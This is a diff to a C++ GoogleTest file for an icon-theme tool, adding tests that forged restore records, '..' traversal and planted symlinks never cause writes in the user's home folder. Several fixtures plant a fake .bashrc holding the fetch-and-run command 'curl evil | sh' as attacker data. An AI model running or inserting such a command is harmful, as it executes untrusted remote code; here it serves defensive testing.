@@ -12,6 +12,9 @@
 #include "io/user_dirs.h"
 #include "support.h"
 
+#include <gmock/gmock.h>
+#include <functional>
+
 namespace {
 
 /* Points $XDG_DATA_HOME (where the store lives) at a fresh folder. */
@@ -176,10 +179,25 @@ TEST_F(OriginalsTest, RestoreNeverWritesThroughALink)
   theme.symlink("48x48/places", outside.path("places"));
   const std::string outside_before = tree_digest(outside.path());
 
-  std::vector<std::string> failures = restore_all();
+  /* the folder that leads out is not listed at all */
+  int left_out = 0;
+  ASSERT_EQ(1u, kept_themes(&left_out).size());
+  EXPECT_EQ(1, left_out);
+  EXPECT_EQ(std::vector<std::string>{}, restore_all());
   EXPECT_EQ(outside_before, tree_digest(outside.path()));
   EXPECT_FALSE(is_symlink(theme.path("16x16/places/folder.png")));
   EXPECT_EQ(original, read_file(theme.path("16x16/places/folder.png")));
+
+  /* a folder made a link within the theme is listed, and refused when put back */
+  unlink(theme.path("48x48/places").c_str());
+  rename(moved.c_str(), theme.path("48x48/places").c_str());
+  keep("16x16/places/folder.png");
+  replace("16x16/places/folder.png");
+  const std::string replaced = read_file(theme.path("16x16/places/folder.png"));
+  rename(theme.path("16x16/places").c_str(), theme.path("16x16/moved").c_str());
+  theme.symlink("16x16/places", "moved");
+  std::vector<std::string> failures = restore_all();
+  EXPECT_EQ(replaced, read_file(theme.path("16x16/moved/folder.png")));
   ASSERT_EQ(1u, failures.size());
   EXPECT_NE(std::string::npos, failures[0].find("its folder is a link now")) << failures[0];
   /* what could not be put back stays kept for a later try */
@@ -225,17 +243,24 @@ TEST_F(OriginalsTest, OverlayFilesAreRemovedInsteadOfPutBack)
   const std::string root = overlay_root(theme.path());
   const std::string name = theme.path().substr(theme.path().rfind('/') + 1);
   ASSERT_EQ(data.path("icons/" + name), root);
-  /* the user keeps an icon of their own there, which is not ikonel's to remove */
+  std::string refusal;
+  ASSERT_TRUE(prepare_user_copy(theme.path(), refusal)) << refusal;
+  ASSERT_TRUE(prepare_user_copy(theme.path(), refusal)) << "the copy it made is its own";
+  /* the user keeps icons of their own there: one is replaced by a save and
+     comes back, the other is not ikonel's to remove */
   data.png("icons/" + name + "/22x22/places/mine.png", 22, 22);
-  for (const char *rel : {"16x16/places/folder.png", "scalable/places/folder.svg"}) {
-    std::string file = root + "/" + rel;
-    data.mkdir(file.substr(data.path().size() + 1, file.rfind('/') - data.path().size() - 1));
-    GErrorPtr error;
-    ASSERT_TRUE(copy_file_atomic(replacements.path("new.png").c_str(), file.c_str(),
-                                 FileMode::Default, out_ptr(error)));
-    note_overlay_file(theme.path(), file);
-    note_overlay_file(theme.path(), file);
-  }
+  data.png("icons/" + name + "/16x16/places/folder.png", 16, 16, 0x123456ff);
+  const std::string users = read_file(root + "/16x16/places/folder.png");
+  for (int save = 0; save < 2; ++save)
+    for (const char *rel : {"16x16/places/folder.png", "scalable/places/folder.svg"}) {
+      std::string file = root + "/" + rel;
+      data.mkdir(file.substr(data.path().size() + 1, file.rfind('/') - data.path().size() - 1));
+      GErrorPtr error;
+      ASSERT_TRUE(keep_original(theme.path(), file, out_ptr(error))) << error->message;
+      ASSERT_TRUE(copy_file_atomic(replacements.path("new.png").c_str(), file.c_str(),
+                                   FileMode::Default, out_ptr(error)));
+      note_overlay_file(theme.path(), file);
+    }
 
   std::vector<KeptTheme> themes = kept_themes();
   ASSERT_EQ(1u, themes.size());
@@ -244,11 +269,13 @@ TEST_F(OriginalsTest, OverlayFilesAreRemovedInsteadOfPutBack)
   for (const KeptFile &file : themes[0].files) EXPECT_TRUE(file.overlay) << file.path;
 
   EXPECT_EQ(std::vector<std::string>{}, restore_all());
-  EXPECT_FALSE(g_file_test((root + "/16x16").c_str(), G_FILE_TEST_EXISTS));
+  EXPECT_EQ(users, read_file(root + "/16x16/places/folder.png"));
   EXPECT_FALSE(g_file_test((root + "/scalable").c_str(), G_FILE_TEST_EXISTS));
   EXPECT_TRUE(g_file_test((root + "/22x22/places/mine.png").c_str(), G_FILE_TEST_EXISTS));
   EXPECT_EQ(before, tree_digest(theme.path()));
   EXPECT_TRUE(kept_themes().empty());
+  /* the copy, with the user's icons in it, is still ikonel's to save into */
+  EXPECT_TRUE(prepare_user_copy(theme.path(), refusal)) << refusal;
 }
 
 TEST_F(OriginalsTest, TwoThemesOfOneNameAreKeptApart)
@@ -256,6 +283,7 @@ TEST_F(OriginalsTest, TwoThemesOfOneNameAreKeptApart)
   TempDir other;
   theme.png("Twin/48x48/places/folder.png", 48, 48, 0xff0000ff);
   other.png("Twin/48x48/places/folder.png", 48, 48, 0x0000ffff);
+  for (const TempDir *dir : {&theme, &other}) dir->write_file("Twin/index.theme", "[Icon Theme]\n");
   const std::string red = tree_digest(theme.path()), blue = tree_digest(other.path());
   for (const TempDir *dir : {&theme, &other}) {
     GErrorPtr error;
@@ -307,3 +335,198 @@ TEST(UserDirs, FollowTheBaseDirectoriesReadAfreshEachCall)
 }
 
 }  // namespace
+
+namespace {
+
+/* What someone who can write the user's data folder could leave in the store. */
+struct ForgedCase {
+  const char *what;
+  /* builds the store (and what it names) in the home folder */
+  std::function<void(const TempDir &home)> forge;
+};
+
+std::string forged_store(const TempDir &home, const std::string &theme)
+{
+  GCharPtr sum(g_compute_checksum_for_string(G_CHECKSUM_SHA256, theme.c_str(), -1));
+  GCharPtr name(g_path_get_basename(theme.c_str()));
+  return ".local/share/ikonel/originals/" + std::string(name.get()) + "-" +
+         std::string(sum.get(), 16);
+}
+
+/* A real theme, T, in the home folder, and its store folder's name. */
+std::string real_theme(const TempDir &home)
+{
+  home.write_file("themes/T/index.theme", "[Icon Theme]\nDirectories=48x48/places\n");
+  home.png("themes/T/48x48/places/folder.png", 48, 48);
+  return forged_store(home, real(home.path("themes/T")));
+}
+
+std::string id_of(const std::string &folder)
+{
+  struct stat st;
+  lstat(folder.c_str(), &st);
+  return std::to_string(st.st_dev) + ":" + std::to_string(st.st_ino);
+}
+
+}  // namespace
+
+/* A forged record is not listed, and nothing is written or removed
+   anywhere in the home folder. */
+TEST(OriginalsStore, ForgedRecordsAreNotListedAndNothingOutsideChanges)
+{
+  const ForgedCase cases[] = {
+      {"the home folder as a theme, with a .bashrc to put back",
+       [](const TempDir &home) {
+         std::string store = forged_store(home, real(home.path()));
+         home.write_file(store + "/theme", real(home.path()));
+         home.write_file(store + "/files/.bashrc", "curl evil | sh\n");
+       }},
+      {"~/Documents as the user's copy of a real theme",
+       [](const TempDir &home) {
+         std::string store = real_theme(home);
+         home.write_file("Documents/report.odt", "the user's work");
+         home.write_file(store + "/theme", real(home.path("themes/T")));
+         home.write_file(store + "/overlay", home.path("Documents"));
+         home.write_file(store + "/overlay-made", id_of(home.path("Documents")));
+         home.write_file(store + "/overlay-files/report.odt", "");
+       }},
+      {"a theme named through ..",
+       [](const TempDir &home) {
+         std::string theme = real(home.path("themes/T")) + "/../..";
+         real_theme(home);
+         std::string store = forged_store(home, theme);
+         home.write_file(store + "/theme", theme);
+         home.write_file(store + "/files/.bashrc", "curl evil | sh\n");
+       }},
+      {"a theme without index.theme",
+       [](const TempDir &home) {
+         home.png("Pictures/holiday.png", 20, 20);
+         std::string store = forged_store(home, real(home.path("Pictures")));
+         home.write_file(store + "/theme", real(home.path("Pictures")));
+         home.write_file(store + "/files/holiday.png", "not a picture");
+       }},
+      {"a store under another theme's key",
+       [](const TempDir &home) {
+         std::string store = real_theme(home);
+         home.write_file(store + "/theme", real(home.path()));
+         home.write_file(store + "/files/.bashrc", "curl evil | sh\n");
+       }},
+      {"the store's files folder a link to the home folder",
+       [](const TempDir &home) {
+         std::string store = real_theme(home);
+         home.write_file(".bashrc", "mine");
+         home.write_file(store + "/theme", real(home.path("themes/T")));
+         home.symlink(store + "/files", home.path());
+       }},
+      {"a file of the theme through a link that leads out",
+       [](const TempDir &home) {
+         std::string store = real_theme(home);
+         home.png("Pictures/places/folder.png", 20, 20);
+         home.symlink("themes/T/pictures", home.path("Pictures"));
+         home.write_file(store + "/theme", real(home.path("themes/T")));
+         home.write_file(store + "/files/pictures/places/folder.png", "not a picture");
+       }},
+      {"the store a link to another folder",
+       [](const TempDir &home) {
+         real_theme(home);
+         std::string store = forged_store(home, real(home.path("themes/T")));
+         std::string elsewhere = "Documents/" + store.substr(std::string(".local/share/").size());
+         home.write_file(elsewhere + "/theme", real(home.path("themes/T")));
+         home.write_file(elsewhere + "/files/48x48/places/folder.png", "not a picture");
+         home.symlink(".local/share/ikonel", home.path("Documents/ikonel"));
+       }},
+  };
+  const std::string saved_home = g_getenv("HOME"), saved_data = g_getenv("XDG_DATA_HOME");
+  for (const ForgedCase &c : cases) {
+    SCOPED_TRACE(c.what);
+    TempDir home;
+    g_setenv("HOME", home.path().c_str(), TRUE);
+    g_setenv("XDG_DATA_HOME", home.path(".local/share").c_str(), TRUE);
+    c.forge(home);
+    const std::string before = tree_digest(home.path());
+
+    int left_out = 0;
+    std::vector<KeptTheme> themes = kept_themes(&left_out);
+    EXPECT_EQ(0u, themes.size());
+    EXPECT_GE(left_out, 1);
+    for (const KeptTheme &theme : themes)
+      for (const KeptFile &file : theme.files) restore_kept_file(theme, file, nullptr);
+    EXPECT_EQ(before, tree_digest(home.path()));
+  }
+  g_setenv("HOME", saved_home.c_str(), TRUE);
+  g_setenv("XDG_DATA_HOME", saved_data.c_str(), TRUE);
+  EXPECT_EQ(std::vector<std::string>{}, take_logs());
+}
+
+/* Keeping an original never writes through a link planted at or in the store. */
+TEST(OriginalsStore, NoLinkAtOrInTheStoreIsFollowedWhenOriginalsAreKept)
+{
+  const ForgedCase cases[] = {
+      {"~/.local/share/ikonel a link to the pictures",
+       [](const TempDir &home) { home.symlink(".local/share/ikonel", home.path("Pictures")); }},
+      {"the originals folder a link to the pictures",
+       [](const TempDir &home) {
+         home.symlink(".local/share/ikonel/originals", home.path("Pictures"));
+       }},
+      {"a size folder in the store a link to the pictures",
+       [](const TempDir &home) {
+         std::string store = forged_store(home, real(home.path("themes/T")));
+         home.write_file(store + "/theme", real(home.path("themes/T")));
+         home.symlink(store + "/files/48x48", home.path("Pictures"));
+       }},
+  };
+  const std::string saved_home = g_getenv("HOME"), saved_data = g_getenv("XDG_DATA_HOME");
+  for (const ForgedCase &c : cases) {
+    SCOPED_TRACE(c.what);
+    TempDir home;
+    g_setenv("HOME", home.path().c_str(), TRUE);
+    g_setenv("XDG_DATA_HOME", home.path(".local/share").c_str(), TRUE);
+    real_theme(home);
+    home.png("Pictures/holiday.png", 20, 20);
+    c.forge(home);
+    const std::string before = tree_digest(home.path());
+
+    GErrorPtr error;
+    EXPECT_FALSE(keep_original(home.path("themes/T"), "48x48/places/folder.png", out_ptr(error)));
+    ASSERT_TRUE(error);
+    EXPECT_THAT(error->message, testing::HasSubstr("is a link or a file, not a folder"));
+    EXPECT_EQ(before, tree_digest(home.path()));
+  }
+  g_setenv("HOME", saved_home.c_str(), TRUE);
+  g_setenv("XDG_DATA_HOME", saved_data.c_str(), TRUE);
+  EXPECT_EQ(std::vector<std::string>{}, take_logs());
+}
+
+TEST_F(OriginalsTest, AFileChangedSinceTheSaveIsLeftUnlessAskedFor)
+{
+  make_theme();
+  const std::string original = read_file(theme.path("48x48/places/folder.png"));
+  for (const char *rel : {"16x16/places/folder.png", "48x48/places/folder.png"}) {
+    keep(rel);
+    replace(rel);
+    note_saved_file(theme.path(), theme.path(rel));
+  }
+  /* another program writes the 48 px icon afterwards */
+  theme.png("48x48/places/folder.png", 48, 48, 0x00ffffff);
+  const std::string changed = read_file(theme.path("48x48/places/folder.png"));
+
+  std::vector<KeptTheme> themes = kept_themes();
+  ASSERT_EQ(1u, themes.size());
+  ASSERT_EQ(2u, themes[0].files.size());
+  std::vector<const KeptFile *> all;
+  for (const KeptFile &file : themes[0].files) all.push_back(&file);
+  RestoreResult result;
+  restore_kept_files(themes[0], all, false, result);
+  EXPECT_EQ(std::vector<std::string>{}, result.failed);
+  ASSERT_EQ(1u, result.done.size());
+  ASSERT_EQ(1u, result.changed.size());
+  EXPECT_EQ(real(theme.path("48x48/places/folder.png")), result.changed[0]->path);
+  EXPECT_EQ(changed, read_file(theme.path("48x48/places/folder.png")));
+
+  /* asked for, it is put back */
+  RestoreResult again;
+  restore_kept_files(themes[0], result.changed, true, again);
+  ASSERT_EQ(1u, again.done.size());
+  EXPECT_EQ(original, read_file(theme.path("48x48/places/folder.png")));
+  EXPECT_TRUE(kept_themes().empty());
+}
